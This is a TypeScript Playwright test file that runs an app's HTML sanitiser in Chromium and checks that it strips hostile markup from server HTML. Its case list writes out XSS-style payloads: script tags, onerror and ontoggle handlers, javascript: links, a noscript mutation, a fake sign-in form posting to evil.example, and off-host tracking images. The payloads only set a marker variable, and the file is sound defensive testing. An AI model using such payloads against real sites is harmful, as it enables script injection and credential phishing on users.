// Server HTML through the app's sanitiser in Chromium: the sanitiser module is built on its own
// and run on a blank page, so every payload meets a real browser's parser.
import type { Page } from '@playwright/test'
import { expect, test } from './test'
import { join } from 'node:path'
import { build, type Rolldown } from 'vite'

const root = join(import.meta.dirname, '..')
/**
 * The cases expect media from this host and pictures from the API host to survive and those from
 * elsewhere to be dropped, so both constants must agree with the hosts the built module accepts.
 */
const MEDIA = 'https://media.quillora.test'
const API = 'https://api.quillora.test'

/**
 * Filled once by beforeAll and injected into each test's page.
 */
let bundle = ''

test.beforeAll(async () => {
  // Builds in memory: write: false returns the code instead of touching the disk. The iife format
  // exposes the module's exports as the global QvrSanitize, which a plain script tag can load.
  // With configFile off, the project's own Vite config is not read, so the @ alias has to be given
  // here.
  const result = await build({
    configFile: false,
    root,
    mode: 'production',
    logLevel: 'silent',
    resolve: { alias: { '@': join(root, 'src') } },
    build: {
      write: false,
      minify: false,
      lib: { entry: join(root, 'src/common/sanitize.ts'), name: 'QvrSanitize', formats: ['iife'], fileName: 'sanitize' },
    },
  })
  // build may return one result or an array of them, so both shapes are made into an array. A
  // single format was asked for, so the first output's first chunk holds the whole module.
  const outputs = (Array.isArray(result) ? result : [result]) as Rolldown.RolldownOutput[]
  bundle = outputs[0].output[0].code
})

/**
 * Has to run first in each test. The document is set before the script is added because setContent
 * replaces the existing markup.
 */
async function withSanitiser(page: Page) {
  await page.setContent('<!doctype html><html><body></body></html>')
  await page.addScriptTag({ content: bundle })
}

/**
 * Holds only plain data, because DOM elements cannot be returned from page.evaluate; everything a
 * check needs is worked out in the page.
 */
interface Rendered {
  html: string
  text: string
  count: Record<string, number>
  /**
   * Keyed as selector@attribute, for instance p@style. Null means that either the attribute or the
   * element itself is absent.
   */
  attr: Record<string, string | null>
}

/**
 * Renders each payload through the directive (so that anything left to run would run), then
 * answers the case's selectors on what was drawn.
 */
async function render(page: Page, list: Case[]): Promise<Rendered[]> {
  // The cases are serialised into the page, so a case can hold strings and arrays but no
  // functions.
  return page.evaluate(async (cases) => {
    const api = (window as unknown as { QvrSanitize: { vSafeHtml: { mounted: (el: HTMLElement, b: { value: unknown }) => void } } }).QvrSanitize
    const drawn = cases.map((c) => {
      const el = document.createElement('div')
      // Attached to the document before the HTML is put in, so that markup which survives behaves
      // as it would in the app.
      document.body.append(el)
      // Calls the directive's hook by hand with the only binding field it is given here, value; no
      // Vue app is mounted.
      api.vSafeHtml.mounted(el, { value: c.html })
      return el
    })
    // Load and error events fire asynchronously, so a handler left on a picture needs time to run
    // before anything is read. All cases are already drawn, so one wait serves the whole list.
    await new Promise((r) => setTimeout(r, 300))
    return drawn.map((el, i) => {
      const c = cases[i]
      // Both lists are only counted here; whether a count should be zero is decided in the test.
      const selectors = [...(c.gone ?? []), ...(c.kept ?? [])]
      return {
        html: el.innerHTML,
        text: el.textContent ?? '',
        count: Object.fromEntries(selectors.map((s) => [s, el.querySelectorAll(s).length])),
        attr: Object.fromEntries((c.attrs ?? []).map(([s, n]) => [`${s}@${n}`, el.querySelector(s)?.getAttribute(n) ?? null])),
      }
    })
  }, list)
}

/**
 * One payload and what must be true of it once drawn. A case states only the expectations that
 * matter to it, and an omitted one is not checked.
 */
interface Case {
  name: string
  html: string
  /** Selectors that must match nothing. */
  gone?: string[]
  /** Selectors that must match something. */
  kept?: string[]
  /** [selector, attribute, value] that must hold. */
  attrs?: [string, string, string | null][]
  /**
   * The complete text content, compared exactly.
   */
  text?: string
}

/**
 * Payloads that try to run code mostly set window.__hacked to a number of their own, so a value
 * found at the end points to the case that ran. Style values are compared as written out by the
 * sanitiser: of color, position, top, transform and text-align, the style case keeps the first and
 * last, giving "color: #e4393c; text-align: center", where spacing counts too.
 */
const cases: Case[] = [
  { name: 'a script element', html: '<p>明日暂停配送</p><script>window.__hacked = 1</script>', gone: ['script'], kept: ['p'], text: '明日暂停配送' },
  { name: 'an event handler on a picture', html: `<img src="${MEDIA}/a.jpg" onerror="window.__hacked = 2" onload="window.__hacked = 2">`, kept: [`img[src="${MEDIA}/a.jpg"]`], gone: ['[onerror]', '[onload]'] },
  { name: 'a style element restyling the app', html: '<style>body { display: none }</style><p>正文</p>', gone: ['style'], kept: ['p'], text: '正文' },
  {
    name: 'a full-screen fake sign-in form',
    html: '<form action="https://evil.example/login" method="post"><div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录<input name="password" type="password"><button type="submit">登录</button><select><option>1</option></select><textarea>t</textarea></div></form>',
    gone: ['form', 'input', 'button', 'select', 'option', 'textarea', '[style]'],
    kept: ['div'],
  },
  { name: 'frames and plug-ins', html: '<iframe src="https://evil.example"></iframe><object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>x</p>', gone: ['iframe', 'object', 'embed'] },
  { name: 'style= keeps only text properties', html: '<p style="color:#e4393c;position:absolute;top:0;transform:scale(9);text-align:center">x</p>', attrs: [['p', 'style', 'color: #e4393c; text-align: center']] },
  { name: 'a javascript: link', html: '<a href="javascript:window.__hacked = 3">点我</a>', gone: ['a[href]'], text: '点我' },
  { name: 'an in-app address as a link', html: '<a href="#/pages/login/index">x</a><a href="/pages/index/index">y</a>', gone: ['a[href]'] },
  {
    name: 'an https link',
    html: '<a href="https://www.quillora.test/help" target="_blank" download>帮助中心</a>',
    attrs: [['a', 'href', 'https://www.quillora.test/help'], ['a', 'rel', 'noopener noreferrer'], ['a', 'target', null], ['a', 'download', null]],
  },
  { name: 'a picture from another host', html: '<img src="https://evil.example/track.gif"><img src="/uploads/a.jpg"><img src="data:image/png;base64,iVBORw0KGgo="><p>ok</p>', gone: ['img'], kept: ['p'] },
  { name: 'a picture from the API host', html: `<img src="${API}/uploads/qr.png" alt="二维码" width="200" style="width:100%;height:auto">`, attrs: [['img', 'src', `${API}/uploads/qr.png`], ['img', 'alt', '二维码'], ['img', 'width', '200'], ['img', 'style', 'width: 100%']] },
  { name: 'srcset smuggling another host', html: `<img src="${MEDIA}/a.jpg" srcset="https://evil.example/x.jpg 2x">`, gone: ['[srcset]'], kept: ['img'] },
  { name: 'svg and math with scripts', html: '<svg><script>window.__hacked = 5</script><a xlink:href="javascript:1"><text>t</text></a></svg><math><mi><a href="javascript:1">m</a></mi></math>', gone: ['svg', 'math', 'script'] },
  { name: "classes and ids that borrow the app's own styles", html: '<div class="van-overlay van-popup" id="app" name="x" data-x="1" aria-hidden="true">x</div>', gone: ['[class]', '[id]', '[name]', '[data-x]', '[aria-hidden]'], kept: ['div'] },
  { name: 'a noscript mutation', html: '<noscript><p title="</noscript><img src=x onerror=window.__hacked=6>">', gone: ['img', '[onerror]'] },
  { name: 'meta refresh and base', html: '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>', gone: ['meta', 'base', 'link'] },
  { name: 'interactive elements', html: '<details open ontoggle="window.__hacked = 7"><summary>s</summary>d</details><dialog open>d</dialog>', gone: ['details', 'summary', 'dialog', '[ontoggle]'] },
  {
    name: "the agreement's own structure",
    html: '<h2>一、账号注册</h2><h3>1.1</h3><p><strong>重要</strong><em>提示</em><br></p><ol><li>a</li></ol><ul><li>b</li></ul><table><thead><tr><th>项</th></tr></thead><tbody><tr><td colspan="2" rowspan="1">c</td></tr></tbody></table><blockquote>q</blockquote>',
    kept: ['h2', 'h3', 'strong', 'em', 'br', 'ol li', 'ul li', 'table thead th', 'td[colspan="2"]', 'blockquote'],
  },
  { name: 'a video from the media host', html: `<video controls autoplay poster="${MEDIA}/p.jpg" src="${MEDIA}/v.mp4"><source src="https://evil.example/v.mp4"></video>`, attrs: [['video', 'src', `${MEDIA}/v.mp4`], ['video', 'poster', `${MEDIA}/p.jpg`], ['video', 'autoplay', null]], gone: ['source'] },
]

test('server HTML keeps only content markup, and nothing in it runs', async ({ page }) => {
  await withSanitiser(page)
  const drawn = await render(page, cases)
  // Results come back in the order of the cases, so the index pairs them. Each message carries the
  // case's name and the drawn HTML, since one test covers the whole list.
  for (const [i, c] of cases.entries()) {
    const r = drawn[i]
    for (const s of c.gone ?? []) expect(r.count[s], `${c.name}: ${s} in ${r.html}`).toBe(0)
    for (const s of c.kept ?? []) expect(r.count[s], `${c.name}: ${s} in ${r.html}`).toBeGreaterThan(0)
    for (const [s, n, v] of c.attrs ?? []) expect(r.attr[`${s}@${n}`], `${c.name}: ${s}@${n} in ${r.html}`).toBe(v)
    // An exact comparison also shows that a removed script or style leaves none of its source
    // behind as visible text.
    if (c.text) expect(r.text, c.name).toBe(c.text)
  }
  // Checked once for all payloads, after render has waited. They share one window, so any of them
  // running would show here.
  expect(await page.evaluate(() => (window as unknown as { __hacked?: number }).__hacked)).toBeUndefined()
})

test('a link in server HTML opens through the https-only external opener and never navigates the app', async ({ page }) => {
  await withSanitiser(page)
  await page.evaluate(() => {
    const opened: string[] = []
    ;(window as unknown as { opened: string[] }).opened = opened
    // Replaces the browser's opener with a recorder before any click, so no real window opens and
    // the addresses can be compared.
    window.open = (url?: string | URL) => {
      opened.push(String(url))
      return null
    }
    const el = document.createElement('div')
    el.id = 'notice'
    document.body.append(el)
    const api = (window as unknown as { QvrSanitize: { vSafeHtml: { mounted: (el: HTMLElement, b: { value: unknown }) => void } } }).QvrSanitize
    // The first link wraps a strong element and the second uses plain http, so the two clicks
    // below cover a nested target and a refused scheme.
    api.vSafeHtml.mounted(el, { value: '<p><a href="https://www.quillora.test/help">帮助<strong>中心</strong></a> <a href="http://plain.example/">明文</a></p>' })
  })
  const before = page.url()
  // The click lands on the strong element inside the link, so the handler has to find the link
  // around it.
  await page.getByText('中心').click()
  await page.getByText('明文').click()
  // A single entry shows both results: the https link was opened once, and the http link was not
  // passed on at all.
  expect(await page.evaluate(() => (window as unknown as { opened: string[] }).opened)).toEqual(['https://www.quillora.test/help'])
  // Neither click may fall through to the browser's default, which would have loaded the address
  // in this page.
  expect(page.url()).toBe(before)
})
